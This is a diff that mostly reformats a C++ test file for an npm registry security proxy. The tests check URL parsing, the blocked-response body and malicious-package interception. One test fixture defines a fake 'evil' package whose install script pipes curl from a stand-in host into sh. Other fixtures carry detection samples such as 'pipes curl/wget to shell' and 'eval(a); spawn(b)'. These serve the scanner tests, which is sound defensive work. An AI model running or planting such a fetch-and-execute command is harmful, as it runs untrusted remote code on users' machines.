@@ -1,10 +1,8 @@
+#include <gtest/gtest.h>
 #include <unistd.h>
 #include <zlib.h>
 
-#include <gtest/gtest.h>
-
 #include <atomic>
-
 #include <filesystem>
 #include <mutex>
 
@@ -29,9 +27,11 @@ TEST(Classify, TarballPathsContentTypesAndNames) {
   }
   for (const char* p : {"/pkg/-/pkg-1.0.0.tar", "/pkg", "/"}) EXPECT_FALSE(isTarballURL(p)) << p;
 
-  const std::vector<std::pair<std::string, bool>> types = {
-      {"Application/Octet-Stream; name=pkg.tgz", true}, {"application/gzip", true}, {" application/x-tar ;", true},
-      {"application/json", false}, {"", false}};
+  const std::vector<std::pair<std::string, bool>> types = {{"Application/Octet-Stream; name=pkg.tgz", true},
+                                                           {"application/gzip", true},
+                                                           {" application/x-tar ;", true},
+                                                           {"application/json", false},
+                                                           {"", false}};
   for (const auto& [type, want] : types) {
     http::Headers h;
     if (!type.empty()) h.Add("Content-Type", type);
@@ -39,14 +39,19 @@ TEST(Classify, TarballPathsContentTypesAndNames) {
   }
 
   const std::vector<std::pair<std::string, std::string>> names = {
-      {"/name/-/name-1.2.3.tgz", "name"}, {"/@scope/name/-/name-1.2.3.tgz", "@scope/name"},
-      {"///", ""}, {"", ""}, {"/@scope", "@scope"}, {"@scope/x/", "@scope/x"}};
+      {"/name/-/name-1.2.3.tgz", "name"},
+      {"/@scope/name/-/name-1.2.3.tgz", "@scope/name"},
+      {"///", ""},
+      {"", ""},
+      {"/@scope", "@scope"},
+      {"@scope/x/", "@scope/x"}};
   for (const auto& [path, want] : names) EXPECT_EQ(packageNameFromURL(path), want) << path;
 }
 
 TEST(Respond, BlockBodyAndDroppedHeaders) {
-  EXPECT_EQ(blockBody(nullptr, ""),
-            R"({"reason":"blocked by security policy","report_id":"","risk":0,"signals":null,"status":"BLOCKED"})");
+  EXPECT_EQ(
+      blockBody(nullptr, ""),
+      R"({"reason":"blocked by security policy","report_id":"","risk":0,"signals":null,"status":"BLOCKED"})");
   ScanResult r;
   r.signals = {{"ShellExec", "pipes curl/wget to shell", 80}};
   r.score = 100;
@@ -61,7 +66,8 @@ TEST(Respond, BlockBodyAndDroppedHeaders) {
                         "Proxy-Authenticate", "Proxy-Anything"}) {
     EXPECT_TRUE(isDroppedHeader(h)) << h;
   }
-  for (const char* h : {"Content-Length", "ETag", "Cache-Control", "Content-Type"}) EXPECT_FALSE(isDroppedHeader(h));
+  for (const char* h : {"Content-Length", "ETag", "Cache-Control", "Content-Type"})
+    EXPECT_FALSE(isDroppedHeader(h));
 }
 
 // A fake registry and a proxy in front of it, in a fresh working directory.
@@ -75,14 +81,18 @@ class ProxyTest : public ::testing::Test {
   void SetUp() override {
     oldCwd_ = std::filesystem::current_path();
     std::filesystem::current_path(work_.path());
-    tarballs_["/benign/-/benign-1.0.0.tgz"] = testing::Gzip(testing::Tar({{.name = "package/index.js", .data = "module.exports = 1;\n"}}));
-    tarballs_["/evil/-/evil-1.0.0.tgz"] = testing::Gzip(testing::Tar(
-        {{.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}}));
-    tarballs_["/warn/-/warn-1.0.0.tgz"] = testing::Gzip(testing::Tar({{.name = "package/i.js", .data = "fetch(u)"}}));
+    tarballs_["/benign/-/benign-1.0.0.tgz"] =
+        testing::Gzip(testing::Tar({{.name = "package/index.js", .data = "module.exports = 1;\n"}}));
+    tarballs_["/evil/-/evil-1.0.0.tgz"] = testing::Gzip(
+        testing::Tar({{.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}}));
+    tarballs_["/warn/-/warn-1.0.0.tgz"] =
+        testing::Gzip(testing::Tar({{.name = "package/i.js", .data = "fetch(u)"}}));
     tarballs_["/seventy/-/seventy-1.0.0.tgz"] =
         testing::Gzip(testing::Tar({{.name = "package/i.js", .data = "eval(a); spawn(b)"}}));
-    tarballs_["/twenty/-/twenty-1.0.0.tgz"] = testing::Gzip(testing::Tar({{.name = "package/i.js", .data = "spawn(b)"}}));
-    upstream_ = std::make_unique<TestServer>([this](http::ResponseWriter& w, http::Request& r) { serveRegistry(w, r); });
+    tarballs_["/twenty/-/twenty-1.0.0.tgz"] =
+        testing::Gzip(testing::Tar({{.name = "package/i.js", .data = "spawn(b)"}}));
+    upstream_ = std::make_unique<TestServer>(
+        [this](http::ResponseWriter& w, http::Request& r) { serveRegistry(w, r); });
   }
 
   void TearDown() override {
@@ -147,11 +157,13 @@ class ProxyTest : public ::testing::Test {
 };
 
 TEST_F(ProxyTest, PassThroughRewritesTheTargetAndDropsConnectionHeaders) {
-  const int port = startProxy({.upstream = "http://127.0.0.1:" + std::to_string(upstream_->port()) + "/base?k=v"});
-  auto r = RawExchange(port,
-                       "GET http://registry.npmjs.org/doc?x=1 HTTP/1.1\r\nHost: registry.npmjs.org\r\n"
-                       "X-Forwarded-For: 10.0.0.1\r\nConnection: close, X-Secret\r\nX-Secret: s\r\n"
-                       "Keep-Alive: 300\r\nProxy-Authorization: p\r\nTe: trailers, deflate\r\nAccept: */*\r\n\r\n");
+  const int port =
+      startProxy({.upstream = "http://127.0.0.1:" + std::to_string(upstream_->port()) + "/base?k=v"});
+  auto r = RawExchange(
+      port,
+      "GET http://registry.npmjs.org/doc?x=1 HTTP/1.1\r\nHost: registry.npmjs.org\r\n"
+      "X-Forwarded-For: 10.0.0.1\r\nConnection: close, X-Secret\r\nX-Secret: s\r\n"
+      "Keep-Alive: 300\r\nProxy-Authorization: p\r\nTe: trailers, deflate\r\nAccept: */*\r\n\r\n");
   EXPECT_EQ(r.status, 200);
   EXPECT_EQ(r.body, R"({"path":"/base/doc"})");
   EXPECT_EQ(r.headers.Get("X-Upstream"), "yes");
@@ -204,7 +216,8 @@ TEST_F(ProxyTest, InterceptionPassesBlocksAndLogs) {
   auto warn = Get(port, "/warn/-/warn-1.0.0.tgz");
   auto missing = Get(port, "/gone/-/gone-1.0.0.tgz");
   auto raw = Get(port, "/raw/-/raw-1.0.0.tgz");
-  auto head = RawExchange(port, "HEAD /benign/-/benign-1.0.0.tgz HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n");
+  auto head =
+      RawExchange(port, "HEAD /benign/-/benign-1.0.0.tgz HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n");
   const std::string log = ::testing::internal::GetCapturedStderr();
 
   EXPECT_EQ(benign.status, 200);
@@ -294,8 +307,9 @@ TEST_F(ProxyTest, InvalidUpstream) {
 }  // namespace
 }  // namespace quenlatch::proxy
 
-#include <condition_variable>
 #include <dirent.h>
+
+#include <condition_variable>
 
 namespace quenlatch::proxy {
 namespace {
